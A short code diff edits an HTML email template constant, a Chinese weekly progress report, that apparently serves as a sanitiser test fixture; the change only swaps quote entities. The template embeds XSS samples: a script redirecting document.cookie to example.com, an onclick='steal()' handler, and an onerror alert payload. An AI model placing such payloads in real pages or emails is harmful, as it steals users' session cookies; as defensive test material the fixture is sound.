@@ -59,7 +59,7 @@ export const MAIL_HTML = [
   '<!DOCTYPE html><html><head><meta charset="utf-8"><title>周报</title><style>p { color: #333 }</style></head><body>',
   '<!-- 模板 v3 --><p>王老师您好：</p>',
   '<p>附上第 12 周的周报，要点如下：</p><ul><li>完成数据清洗 &amp; 标注</li><li>模型准确率 &gt; 91%</li>',
-  '<li>下周计划：&ldquo;消融实验&rdquo;</li></ul><script>document.location = "https://example.com/?c=" + document.cookie</script>',
+  '<li>下周计划：&quot;消融实验&quot;</li></ul><script>document.location = "https://example.com/?c=" + document.cookie</script>',
   '<p onclick="steal()">&lt;b&gt;附件&lt;/b&gt;请见网盘&nbsp;链接。</p><img src="https://example.com/pixel.gif" onerror="alert(1)">',
   '<p>此致<br>敬礼</p><!-- 追踪 <img src=x> --></body></html>',
 ].join('');
